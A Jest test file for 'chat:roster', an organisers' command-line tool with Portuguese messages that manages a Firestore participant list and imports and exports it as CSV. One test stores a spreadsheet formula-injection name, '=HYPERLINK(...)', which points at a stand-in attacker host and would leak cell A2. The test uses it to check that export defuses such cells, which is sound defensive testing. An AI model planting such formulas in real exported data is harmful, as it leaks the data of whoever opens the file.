/**
 * @jest-environment node
 */
import { readFileSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';

import { type App } from 'firebase-admin/app';
import { getFirestore } from 'firebase-admin/firestore';

import { main, parseCommandLine } from './chat_roster.mjs';
import { loopbackFirestoreFor, npmRun, startSilentServer } from './loopback_firebase';

/**
 * Two levels up from tools/organisers is the repository root. The guide test reads the guide and
 * the tool's source from here, so moving this test to another depth breaks those two reads.
 */
const ROOT = join(__dirname, '..', '..');

// Each test's app has a project of its own, so each test starts with an empty roster.
const { dir, credentialsFile, emulatorHost, newApp } = loopbackFirestoreFor('demo-roster');

/**
 * Calls main inside the test process and hands it the app, so a later roster(app) reads the very
 * project the command wrote to. The credentials path goes in through env, leaving process.env
 * untouched.
 */
async function run(app: App, args: string[]) {
  // Two arrays keep normal lines and error lines apart. Order is kept within each, but how the two
  // were interleaved is lost, so no test can assert it.
  const out: string[] = [];
  const errors: string[] = [];
  // main resolves to the exit code instead of ending the process, which is what lets one test run
  // several commands in a row.
  const code = await main(args, {
    env: { GOOGLE_APPLICATION_CREDENTIALS: credentialsFile },
    log: (line) => out.push(line),
    error: (line) => errors.push(line),
    app,
  });
  // The line naming the project and where it came from is the same in every run.
  return { code, out: out.filter((line) => !line.startsWith('projeto ')), errors };
}

/** What "ChatRoster" holds now: address → fields. */
async function roster(app: App) {
  // Reads the collection directly and not through the list command, so a fault in list cannot hide
  // a wrong write.
  const snapshot = await getFirestore(app).collection('ChatRoster').get();
  // Document ids are unique within a collection, so no entry overwrites another here. Whole field
  // objects are kept, so a stray extra field would fail the toEqual checks on the roster.
  return Object.fromEntries(snapshot.docs.map((d) => [d.id, d.data()]));
}

describe('npm run chat:roster', () => {
  test('add, rename, list and remove keep one document per lowercase address', async () => {
    const app = newApp();

    // The padded, mixed-case address comes out trimmed and in lowercase, and the three spaces
    // inside the name shrink to one. Both values appear in the message as they are stored.
    expect(await run(app, ['add', ' Ana.Souza@Example.COM ', ' Ana   Souza '])).toEqual({
      code: 0,
      out: ['ana.souza@example.com entrou como "Ana Souza"'],
      errors: [],
    });
    await run(app, ['add', 'bruno@example.com', 'Bruno Lima']);
    // The same address in another case has to reach the document made above: a rename, not a
    // second entry. The message gives the old name too, so the command must know what was stored
    // before it writes.
    expect(await run(app, ['add', 'ANA.SOUZA@example.com', 'Ana Souza (turma 3)'])).toMatchObject({
      code: 0,
      out: ['ana.souza@example.com trocou de nome: de "Ana Souza" para "Ana Souza (turma 3)"'],
    });
    expect(await roster(app)).toEqual({
      'ana.souza@example.com': { name: 'Ana Souza (turma 3)' },
      'bruno@example.com': { name: 'Bruno Lima' },
    });

    expect(await run(app, ['list'])).toEqual({
      code: 0,
      out: [
        'ana.souza@example.com  Ana Souza (turma 3)',
        'bruno@example.com      Bruno Lima',
        '2 participantes na lista',
      ],
      errors: [],
    });

    // remove normalises the address as add does; otherwise the capitals would point to a document
    // id that does not exist.
    expect(await run(app, ['remove', 'Bruno@Example.com'])).toMatchObject({
      code: 0,
      out: ['bruno@example.com saiu da lista'],
    });
    expect(Object.keys(await roster(app))).toEqual(['ana.souza@example.com']);
  });

  test('removing an address that is not on the roster says so and exits 1', async () => {
    const app = newApp();
    await run(app, ['add', 'ana@example.com', 'Ana']);
    // exemplo.com differs from the stored example.com by one letter. The match has to be exact,
    // and a removal that finds nothing is an error with code 1, not a silent success.
    expect(await run(app, ['remove', 'ana@exemplo.com'])).toEqual({
      code: 1,
      out: [],
      errors: ['chat:roster: ana@exemplo.com não está na lista; nada foi tirado'],
    });
    expect(Object.keys(await roster(app))).toEqual(['ana@example.com']);
  });

  test('an empty roster lists as such', async () => {
    // Zero takes the plural and exits 0: an empty roster is a valid answer. One participant takes
    // the singular, as later tests check.
    expect(await run(newApp(), ['list'])).toMatchObject({
      code: 0,
      out: ['0 participantes na lista'],
    });
  });

  // Each row holds a title, the arguments and a fragment of the first error line. An absent name
  // ("falta NOME") and a blank one ("falta o nome") have different messages, so the rows tell the
  // argument count check from the check of the content.
  test.each<[string, string[], string]>([
    ['no command', [], 'falta o comando'],
    ['an unknown command', ['invite', 'a@b.co'], 'comando desconhecido "invite"'],
    ['add without a name', ['add', 'ana@example.com'], 'add: falta NOME'],
    ['add with a blank name', ['add', 'ana@example.com', '  '], 'add: falta o nome'],
    ['add without an address', ['add'], 'add: falta EMAIL'],
    [
      'an address that is not one',
      ['add', 'Ana Souza', 'x'],
      '"Ana Souza" não é um endereço de e-mail',
    ],
    ['an address with a slash', ['remove', 'a/b@example.com'], 'não é um endereço de e-mail'],
    ['a name too long', ['add', 'a@example.com', 'x'.repeat(81)], 'o nome tem 81 caracteres'],
    [
      "a name with the export's separator",
      ['add', 'a@example.com', 'Ana; turma 2'],
      'add: o nome tem ";", o separador dos arquivos que o export grava',
    ],
    [
      'a name with a line break',
      ['add', 'a@example.com', 'Ana\nSouza'],
      'add: o nome tem uma quebra de linha',
    ],
    [
      'remove with a name',
      ['remove', 'a@example.com', 'Ana'],
      'remove leva EMAIL, e "Ana" é uma palavra a mais',
    ],
    ['list with an argument', ['list', 'all'], 'list leva nada'],
    [
      'a name of several words without quotes',
      ['add', 'ana@example.com', 'Ana', 'Souza'],
      'add leva EMAIL e NOME, e "Souza" é uma palavra a mais; um NOME de várias palavras vai entre aspas',
    ],
    [
      'the words npm leaves when the -- before them is forgotten',
      ['add', 'bruno@example.com', 'Bruno Lima (turma 2)', '3'],
      'npm run chat:roster -- …',
    ],
    [
      'an unknown option',
      ['add', 'ana@example.com', 'Ana', '--turma', '2'],
      'opção desconhecida "--turma"',
    ],
    ['a timeout that is not a number', ['list', '--timeout', 'três'], '--timeout recebe um número'],
    ['a timeout of nothing', ['list', '--timeout', '0'], '--timeout recebe um número'],
    ['import without a file', ['import'], 'import: falta ARQUIVO'],
    ['export with two files', ['export', 'a.csv', 'b.csv'], 'export leva ARQUIVO'],
  ])('%s is refused with the usage and exit code 2, touching nothing', async (_, args, message) => {
    const app = newApp();
    const { code, errors } = await run(app, args);
    // Code 2 marks a command that could not start as given: bad arguments, absent settings, an
    // unreadable or wrongly encoded import, an export target that exists. Code 1 marks a run that
    // started and did not fully succeed.
    expect(code).toBe(2);
    expect(errors[0]).toContain(message);
    // The order matters: the specific reason comes first and the usage second, so the reader meets
    // the cause before the general help.
    expect(errors[1]).toMatch(/^uso: npm run chat:roster -- add EMAIL "NOME"/);
    // The rows include well-formed addresses with bad names, so an add that wrote before checking
    // its other arguments would leave a document here.
    expect(await roster(app)).toEqual({});
  });

  test('help prints the usage', () => {
    // Checked at the parser alone: --help comes back as a command with ok true, not as an unknown
    // option.
    expect(parseCommandLine(['--help'])).toMatchObject({ ok: true, command: 'help' });
  });

  // The guide quotes the tool's lines with "…" for what varies: each piece must be the tool's.
  test("the lines the organisers' guide quotes are lines the tool writes", () => {
    const guide = readFileSync(join(ROOT, 'docs/organizadores.md'), 'utf8');
    // If the first marker disappeared from the guide, indexOf would give -1 and the slice would be
    // empty. The count of quotes below then fails, instead of the test passing with nothing to
    // compare.
    const section = guide.slice(
      guide.indexOf('**`chat:roster`**'),
      guide.indexOf('**`push:send`**'),
    );
    const source = readFileSync(join(ROOT, 'tools/organisers/chat_roster.mjs'), 'utf8');
    // Takes the text between each pair of backticks; the capture group leaves the backticks
    // themselves out.
    const quoted = [...section.matchAll(/`([^`]+)`/g)].map(([, text]) => text as string);
    // Without this floor, a section with no quotes would yield no pieces and the final check would
    // hold trivially.
    expect(quoted.length).toBeGreaterThan(8);
    // Splits each quote at its "…" and trims the edges, since what stands there is a value or
    // punctuation around it. For instance ": sem resposta em 30 s" becomes "sem resposta em".
    // Pieces of one or two characters would match almost anywhere, and those starting with an
    // option name are not output, so both are dropped.
    const pieces = quoted
      .flatMap((text) => text.split('…'))
      // A time the guide gives as an example is the tool's value, not its words.
      .map((piece) => piece.replace(/"$|^"|^[:;,\s]+|\d+ s$/g, '').trim())
      .filter((piece) => piece.length > 2 && !/^--\w/.test(piece));
    // Comparing the leftover pieces with an empty list makes a failure print the very words that
    // differ. The search runs on source text, so a quoted line must have "…" wherever the tool
    // inserts a value.
    expect(pieces.filter((piece) => !source.includes(piece))).toEqual([]);
  });

  // The rows fix two rules of the parser: --timeout is given in seconds and kept in milliseconds
  // (0.5 becomes 500, and 30000 when absent), and words after -- are taken literally even when
  // they start with a dash.
  test.each<[string, string[], Record<string, unknown>]>([
    [
      'a quoted name and a timeout after it',
      ['add', 'bruno@example.com', 'Bruno Lima (turma 2)', '--timeout', '3'],
      { command: 'add', name: 'Bruno Lima (turma 2)', stepMs: 3000 },
    ],
    [
      'a name after --',
      ['add', 'carla@x.com', '--', 'Carla'],
      { command: 'add', email: 'carla@x.com', name: 'Carla' },
    ],
    [
      'a name that starts with "-", after --',
      ['add', 'd@x.com', '--', '-Dora-'],
      { name: '-Dora-' },
    ],
    [
      'a timeout before the command',
      ['--timeout', '0.5', 'list'],
      { command: 'list', stepMs: 500 },
    ],
    ['no timeout', ['list'], { command: 'list', stepMs: 30000 }],
  ])('%s is read as meant', (_, args, expected) => {
    expect(parseCommandLine(args)).toMatchObject({ ok: true, ...expected });
  });

  test('add shows the name it stored, and the options are not part of it', async () => {
    const app = newApp();
    // The full toEqual shows that neither "--timeout" nor its "3" leaked into the name, in the
    // message here and in the stored document below.
    expect(
      await run(app, ['add', 'bruno@example.com', 'Bruno Lima (turma 2)', '--timeout', '3']),
    ).toEqual({
      code: 0,
      out: ['bruno@example.com entrou como "Bruno Lima (turma 2)"'],
      errors: [],
    });
    await run(app, ['add', 'carla@x.com', '--', 'Carla']);
    expect(await roster(app)).toEqual({
      'bruno@example.com': { name: 'Bruno Lima (turma 2)' },
      'carla@x.com': { name: 'Carla' },
    });
  });

  // No app is passed here, unlike in run, so nothing but the settings check stands between this
  // call and a real connection.
  test('without credentials it stops before touching Firestore', async () => {
    const errors: string[] = [];
    const code = await main(['list'], {
      env: {},
      log: () => undefined,
      error: (l) => errors.push(l),
    });
    expect(code).toBe(2);
    // The array has exactly one element: a settings problem is reported without the usage line
    // that follows an argument error. readSettings in command.mjs looks at this variable before
    // anything else, so an empty env ends there.
    expect(errors).toEqual([expect.stringMatching(/^chat:roster: GOOGLE_APPLICATION_CREDENTIALS/)]);
  });
});

/** Writes a file of the test's directory and gives its path. */
function file(name: string, content: string): string {
  // The directory is shared by the tests here, and writing the same name again replaces the
  // content. Rows that reuse falha.csv rely on that.
  const path = join(dir, name);
  writeFileSync(path, content);
  return path;
}

describe('import and export', () => {
  test('a spreadsheet export (BOM, ";", quotes, a header) is checked whole, then written; again, nothing changes', async () => {
    const app = newApp();
    await run(app, ['add', 'bruno@example.com', 'Bruno']);
    await run(app, ['add', 'carla@example.com', 'Carla Dias']);
    const csv = file(
      'turma.csv',
      '\ufeffE-mail;Nome\r\n' +
        'Ana@Example.com;Ana Souza\r\n' +
        'bruno@example.com;"Bruno Lima, turma 2"\r\n' +
        '\r\n' +
        'carla@example.com; Carla  Dias \r\n' +
        'dora@example;Dora\r\n' +
        'ana@example.com;Ana de novo\r\n' +
        'eva@example.com;\r\n' +
        '"fabio@example.com";"Fábio ""Fabinho"" Reis"\r\n',
    );

    // The batch counts 3 participants, not 4, because Carla's line equals her stored name once its
    // spaces are normalised, so it needs no write. Refused lines make the code 1 even though the
    // good ones were stored.
    expect(await run(app, ['import', csv])).toEqual({
      code: 1,
      out: [
        `${csv}: 7 linhas de participantes (UTF-8, separador ";", títulos na linha 1), 3 recusadas`,
        'gravando o lote 1 de 1 (3 participantes)…',
        'linha 2: ana@example.com entrou como "Ana Souza"',
        'linha 3: bruno@example.com trocou de nome: de "Bruno" para "Bruno Lima, turma 2"',
        'linha 9: fabio@example.com entrou como "Fábio "Fabinho" Reis"',
        'linha 5: sem mudança',
        'entraram 2, trocaram de nome 1, sem mudança 1, recusadas 3',
      ],
      errors: [
        'linha 6: recusada: "dora@example" não é um endereço de e-mail',
        'linha 7: recusada: ana@example.com já está na linha 2',
        'linha 8: recusada: eva@example.com: falta o nome',
      ],
    });
    const after = await roster(app);
    expect(after).toEqual({
      'ana@example.com': { name: 'Ana Souza' },
      'bruno@example.com': { name: 'Bruno Lima, turma 2' },
      'carla@example.com': { name: 'Carla Dias' },
      'fabio@example.com': { name: 'Fábio "Fabinho" Reis' },
    });

    const again = await run(app, ['import', csv]);
    // The slice drops the line that describes the file. No batch line follows, since nothing needs
    // writing. Line numbers are joined into ranges: 2-3 are neighbours, while 5 and 9 stand alone.
    expect(again.out.slice(1)).toEqual([
      'linhas 2-3, 5, 9: sem mudança',
      'entraram 0, trocaram de nome 0, sem mudança 4, recusadas 3',
    ]);
    expect(await roster(app)).toEqual(after);
  });

  // Each file merged two people into one name, or kept a character no one can see, and was
  // stored with exit 0 before: now the line is refused, named, and the others go in.
  test.each<[string, string, string[], Record<string, { name: string }>]>([
    [
      'a stray quote that runs into the next line',
      'e-mail;nome\nana@x.com.br;"Ana\nbia@x.com.br;Bia"\ncarla@x.com.br;Carla\n',
      [
        'linha 2: recusada: o campo entre aspas da linha 2 vai até a linha 3: uma aspa (") sem par? Nenhuma das linhas 2 a 3 foi gravada',
      ],
      { 'carla@x.com.br': { name: 'Carla' } },
    ],
    [
      'a line with more fields than the header',
      'e-mail,nome\nana@x.com.br,Ana Souza\nbruno@x.com.br,Lima, Bruno\n',
      [
        'linha 3: recusada: 3 campos, e a linha de títulos tem 2: um nome não pode ter "," (escreva "Bruno Lima", não "Lima, Bruno")',
      ],
      { 'ana@x.com.br': { name: 'Ana Souza' } },
    ],
    [
      'a name that holds an e-mail address',
      'ana@x.com.br;Ana bia@x.com.br\nbia@x.com.br;Bia\n',
      [
        'linha 1: recusada: ana@x.com.br: o nome tem um endereço de e-mail (bia@x.com.br): duas pessoas numa linha?',
      ],
      { 'bia@x.com.br': { name: 'Bia' } },
    ],
    [
      'a quoted name that holds the separator',
      'ana@x.com.br,"Souza, Ana"\nbia@x.com.br,Bia\n',
      ['linha 1: recusada: ana@x.com.br: o nome tem ",", o separador do arquivo'],
      { 'bia@x.com.br': { name: 'Bia' } },
    ],
    [
      'control characters in a name and an address',
      'ana@x.com.br;Ana\u0007\nbi\u001ba@x.com.br;Bia\ncarla@x.com.br;Carla\n',
      [
        'linha 1: recusada: ana@x.com.br: o nome tem um caractere de controle (U+0007), que não aparece na tela',
        'linha 2: recusada: o e-mail tem um caractere de controle (U+001B), que não aparece na tela',
      ],
      { 'carla@x.com.br': { name: 'Carla' } },
    ],
    [
      'the mark of a letter lost in an earlier conversion',
      'joao@x.com.br;Jo\ufffdo\ncarla@x.com.br;Carla\n',
      [
        'linha 1: recusada: joao@x.com.br: o nome tem o caractere � (U+FFFD), que fica no lugar de uma letra perdida ao converter o arquivo: escreva-o de novo',
      ],
      { 'carla@x.com.br': { name: 'Carla' } },
    ],
  ])('%s is refused with its line numbers', async (_, content, errors, stored) => {
    const app = newApp();
    const result = await run(app, ['import', file('falha.csv', content)]);
    expect({ code: result.code, errors: result.errors }).toEqual({ code: 1, errors });
    expect(await roster(app)).toEqual(stored);
  });

  // Node's latin1 gives the same bytes as Windows-1252 for the accented letters used here; the two
  // differ in the range 0x80 to 0x9F.
  const windows1252 = (text: string) => Buffer.from(text, 'latin1');
  // This encoding writes no byte order mark, so the row that needs one puts 0xFF 0xFE in front by
  // hand.
  const utf16le = (text: string) => Buffer.from(text, 'utf16le');

  // A wrong encoding spoils the file as a whole, so it is refused with code 2 and no count of
  // lines, unlike a bad line, which costs just that line and gives code 1.
  test('a file saved as plain "CSV" (Windows-1252) is refused before anything is written', async () => {
    const app = newApp();
    await run(app, ['add', 'ana@x.com.br', 'Ana']);
    const path = join(dir, 'turma-1252.csv');
    writeFileSync(path, windows1252('e-mail;nome\r\njoao@x.com.br;João Conceição\r\n'));
    expect(await run(app, ['import', path])).toEqual({
      code: 2,
      out: [],
      errors: [
        `chat:roster: ${path}: o arquivo não está em UTF-8 (a linha 2 seria, em Windows-1252, "joao@x.com.br;João Conceição"), e os nomes sairiam com letras trocadas: salve como CSV UTF-8 (no Excel, "Salvar como" → "CSV UTF-8 (delimitado por vírgulas)") e importe de novo; nada foi gravado`,
      ],
    });
    expect(await roster(app)).toEqual({ 'ana@x.com.br': { name: 'Ana' } });
  });

  // Both rows hold UTF-16LE text and differ in the mark at the start. Without it, "j" is the bytes
  // 6A 00, and the NULs give the file away.
  test.each<[string, Buffer, number, Record<string, { name: string }>]>([
    [
      'a "Unicode text" file (UTF-16LE with its BOM, tabs) is read as such',
      Buffer.concat([
        Buffer.from([0xff, 0xfe]),
        utf16le('e-mail\tnome\r\njoao@x.com.br\tJoão Conceição\r\nana@x.com.br\tAna\r\n'),
      ]),
      0,
      { 'ana@x.com.br': { name: 'Ana' }, 'joao@x.com.br': { name: 'João Conceição' } },
    ],
    [
      'a UTF-16 file without its BOM (NUL after every letter) is refused whole',
      utf16le('joao@x.com.br;João\r\n'),
      2,
      {},
    ],
  ])('%s', async (_, bytes, code, stored) => {
    const app = newApp();
    const path = join(dir, 'unicode.txt');
    writeFileSync(path, bytes);
    const result = await run(app, ['import', path]);
    expect(result.code).toBe(code);
    if (code === 2) expect(result.errors[0]).toContain('caracteres nulos (NUL)');
    expect(await roster(app)).toEqual(stored);
  });

  test('a file with nothing refused exits 0 and tells who is on the roster but not in the file', async () => {
    const app = newApp();
    // Zeca is stored but not in the file. Import reports such people and leaves them on the
    // roster, and their presence does not change the exit code.
    await run(app, ['add', 'zeca@example.com', 'Zeca']);
    const csv = file('ok.csv', 'ana@example.com;Ana\n');
    const { code, out } = await run(app, ['import', csv]);
    expect(code).toBe(0);
    expect(out.at(-1)).toBe(
      'entraram 1, trocaram de nome 0, sem mudança 0, recusadas 0; 1 participante na lista mas não no arquivo (continuam na lista: remove EMAIL tira um)',
    );
  });

  test('a roster of 501 goes in two batches', async () => {
    const app = newApp();
    // The addresses run from p0 to p500 and there is no header, so the first line already counts
    // as a participant.
    const lines = Array.from({ length: 501 }, (_, k) => `p${k}@example.com;Pessoa ${k}`);
    const csv = file('grande.csv', `${lines.join('\n')}\n`);
    const { code, out } = await run(app, ['import', csv]);
    expect(code).toBe(0);
    // 501 is one past a full batch of 500, so the second batch holds a single entry. This covers
    // the boundary and the singular form at once.
    expect(out.filter((line) => line.startsWith('gravando o lote'))).toEqual([
      'gravando o lote 1 de 2 (500 participantes)…',
      'gravando o lote 2 de 2 (1 participante)…',
    ]);
    expect(Object.keys(await roster(app))).toHaveLength(501);
  });

  test('export writes what import reads back unchanged, and never over an existing file', async () => {
    const app = newApp();
    await run(app, ['add', 'ana@example.com', 'Ana "Souza"']);
    await run(app, ['add', 'bruno@example.com', 'Bruno Lima']);
    const target = join(dir, 'saida.csv');
    expect(await run(app, ['export', target])).toEqual({
      code: 0,
      out: [`2 participantes gravados em ${target}`],
      errors: [],
    });
    // The exact bytes matter: a BOM, ";" and CRLF line ends. A field is quoted when it needs to
    // be: Ana's name has its inner quotes doubled, while Bruno's stays bare.
    expect(readFileSync(target, 'utf8')).toBe(
      '\ufeffe-mail;nome\r\nana@example.com;"Ana ""Souza"""\r\nbruno@example.com;Bruno Lima\r\n',
    );
    expect((await run(app, ['import', target])).out.at(-1)).toBe(
      'entraram 0, trocaram de nome 0, sem mudança 2, recusadas 0',
    );
    // The first export created the target, so the second must refuse it with code 2 rather than
    // replace a file the organiser may have edited.
    const again = await run(app, ['export', target]);
    expect(again.code).toBe(2);
    expect(again.errors).toEqual([
      `chat:roster: ${target} já existe; dê o nome de um arquivo novo`,
    ]);
  });

  /** The cells of a ";" CSV line as a spreadsheet reads them. */
  const cells = (line: string) =>
    [...line.matchAll(/("(?:[^"]|"")*"|[^;]*)(?:;|$)/g)]
      .slice(0, -1)
      .map(([, cell = '']) =>
        cell.startsWith('"') ? cell.slice(1, -1).replace(/""/g, '"') : cell,
      );
  // The inverse of cells: quotes a cell if it holds ";" or a quote and doubles the quotes inside,
  // so 'a"b' becomes '"a""b"'. Line breaks are not handled, which is enough because names with one
  // are refused.
  const cellLine = (row: string[]) =>
    row.map((cell) => (/[;"]/.test(cell) ? `"${cell.replace(/"/g, '""')}"` : cell)).join(';');

  // A spreadsheet that opens the export, has one name edited and saves it again: cells that
  // look like formulas are evaluated ("@Carla" comes back "#NAME?"), a leading ' is either
  // kept as text or taken as the sheet's own text mark and dropped on saving.
  test.each<[string, (cell: string) => string]>([
    ["keeps the leading ' as text", (cell) => cell],
    [
      "takes the leading ' as its text mark",
      (cell) => (cell.startsWith("'") ? cell.slice(1) : cell),
    ],
  ])('export → a spreadsheet that %s → import changes nothing but the edit', async (_, saved) => {
    const app = newApp();
    // Between them the entries start with =, +, -, @ and an apostrophe of their own, and one
    // address starts with "-", so both columns are exercised. Bruno is the plain entry that gets
    // edited.
    const names: [string, string][] = [
      ['carla@example.com', '@Carla'],
      ['dora@example.com', '-Dora-'],
      ['eva@example.com', '+55 Eva'],
      ['fabio@example.com', "'Fábio"],
      ['-gil@example.com', '=HYPERLINK("https://e.vil/?q="&A2,"Ver a turma")'],
      ['bruno@example.com', 'Bruno'],
    ];
    for (const [email, name] of names) await run(app, ['add', '--', email, name]);
    const before = await roster(app);
    // The result of add is not checked in the loop, so this count makes sure that no awkward name
    // was refused and quietly left out of the comparison.
    expect(Object.keys(before)).toHaveLength(names.length);

    // The test runs twice in the same directory and export refuses an existing file, so the name
    // has to differ between runs.
    const exported = join(dir, `sheet-${Math.random().toString(36).slice(2)}.csv`);
    await run(app, ['export', exported]);
    // The BOM goes first, or it would stick to the first header cell, and trimEnd removes the last
    // CRLF, which would otherwise yield an extra empty row.
    const rows = readFileSync(exported, 'utf8')
      .replace(/^\ufeff/, '')
      .trimEnd()
      .split('\r\n')
      .map(cells);
    // Header, addresses and names are all checked: a cell starting with one of these characters
    // could be evaluated by a spreadsheet instead of shown as text.
    for (const cell of rows.flat()) expect(cell).not.toMatch(/^[=+\-@\t\r]/);

    const sheet = rows.map((row) =>
      row.map((cell) => (/^[=+\-@]/.test(cell) ? '#NAME?' : saved(cell))),
    );
    // find returns the row inside sheet, not a copy, so setting bruno[1] changes what is written
    // out next.
    const bruno = sheet.find(([email]) => email === 'bruno@example.com') as string[];
    bruno[1] = 'Bruno Lima';
    // Saved with plain LF and no BOM, unlike the export, so import also has to cope with what
    // another program changed around the data.
    const edited = file('editada.csv', `${sheet.map(cellLine).join('\n')}\n`);

    const result = await run(app, ['import', edited]);
    expect({ code: result.code, errors: result.errors }).toEqual({ code: 0, errors: [] });
    // One rename out of six entries leaves five unchanged. A prefix added by export and not undone
    // by import would show up here as more renames.
    expect(result.out.at(-1)).toBe(
      `entraram 0, trocaram de nome 1, sem mudança ${names.length - 1}, recusadas 0`,
    );
    expect(await roster(app)).toEqual({
      ...before,
      'bruno@example.com': { name: 'Bruno Lima' },
    });
  });

  test('a file that cannot be read is a usage error, before any setting is looked at', async () => {
    const errors: string[] = [];
    // Both the file and the settings are unusable here. Getting the ENOENT message, and not the
    // one about credentials, proves which check comes first.
    const code = await main(['import', join(dir, 'nada.csv')], {
      env: {},
      log: () => undefined,
      error: (l) => errors.push(l),
    });
    expect(code).toBe(2);
    expect(errors[0]).toMatch(/^chat:roster: não foi possível ler .*nada\.csv: ENOENT/);
  });
});

/** The command run through npm, as an organiser types it, with these settings. */
const command = (args: string[], env: Record<string, string | undefined>) =>
  npmRun('chat:roster', args, { GOOGLE_APPLICATION_CREDENTIALS: credentialsFile, ...env });

describe('the command as the organisers run it', () => {
  test('adds and lists with the service-account settings of the environment', async () => {
    const app = newApp();
    // Here the command runs through npm and builds its own app, so it must be pointed at the
    // test's project and emulator. readSettings prefers FIREBASE_PROJECT_ID to the project id in
    // the key file, so roster(app) reads the same data.
    const env = {
      FIREBASE_PROJECT_ID: app.options.projectId,
      FIRESTORE_EMULATOR_HOST: emulatorHost(),
    };
    const added = await command(['add', 'carla@example.com', 'Carla Dias'], env);
    expect(added).toMatchObject({ code: 0, stderr: '' });
    // A containment check, because the full stdout also has the "projeto" line that run filters
    // out for the in-process tests.
    expect(added.stdout).toContain('carla@example.com entrou como "Carla Dias"\n');
    const listed = await command(['list'], env);
    expect(listed.stdout).toContain('carla@example.com  Carla Dias\n1 participante na lista\n');
    expect(await roster(app)).toEqual({ 'carla@example.com': { name: 'Carla Dias' } });
  });

  // The common shape of the three ways to be unreachable, so the test body can start and close
  // them alike.
  type Server = { host: string; close: () => Promise<void> };
  // Starting a server and closing it at once yields an address that was just in use and now has no
  // listener, so connections are refused. Its own close has nothing left to do.
  const closedPort = async (): Promise<Server> => {
    const silent = await startSilentServer();
    await silent.close();
    return { host: silent.host, close: () => Promise.resolve() };
  };
  // The .invalid top-level domain is reserved and never resolves, so this row needs no server and
  // does not depend on the network it runs in.
  const unresolvable = (): Promise<Server> =>
    Promise.resolve({ host: 'firestore.invalid:8080', close: () => Promise.resolve() });

  // Without a network the client library retried for 41-45 s and then printed its own
  // "14 UNAVAILABLE: Name resolution failed"; the cause is known at the first connection.
  test.each<[string, () => Promise<Server>, string[], RegExp]>([
    [
      'a name that does not resolve',
      unresolvable,
      ['list'],
      /^chat:roster: não foi possível chegar ao Firestore em firestore\.invalid:8080 \(FIRESTORE_EMULATOR_HOST\): o nome não foi achado na rede: o computador está na internet/,
    ],
    [
      'a port nothing listens on',
      closedPort,
      ['add', 'ana@example.com', 'Ana'],
      /: ninguém aceita conexões ali\n$/,
    ],
    [
      'a server that never answers, with --timeout 1',
      startSilentServer,
      ['list', '--timeout', '1'],
      /^chat:roster: lendo a lista: o Firestore não respondeu em 1 s; confira a rede/,
    ],
  ])('%s fails within seconds, saying so', async (_, start, args, message) => {
    // The table holds functions, not servers, so a server is opened just when its own row runs.
    const server = await start();
    try {
      // These settings are spread after the credentials in command, and the emulator host sends
      // the run to the broken address instead of a working Firestore.
      const result = await command(args, {
        FIRESTORE_EMULATOR_HOST: server.host,
        FIREBASE_PROJECT_ID: 'demo-offline',
      });
      expect(result.code).toBe(1);
      expect(result.stderr).toMatch(message);
      expect(result.stderr).not.toContain('UNAVAILABLE');
      // The bound covers the whole npm run, start-up included. The last row spends 1 s of it
      // waiting for its timeout.
      expect(result.ms).toBeLessThan(6000);
    } finally {
      // In a finally block, so a failed expectation still closes the server; a socket left
      // listening could keep the test process from ending.
      await server.close();
    }
  });
});
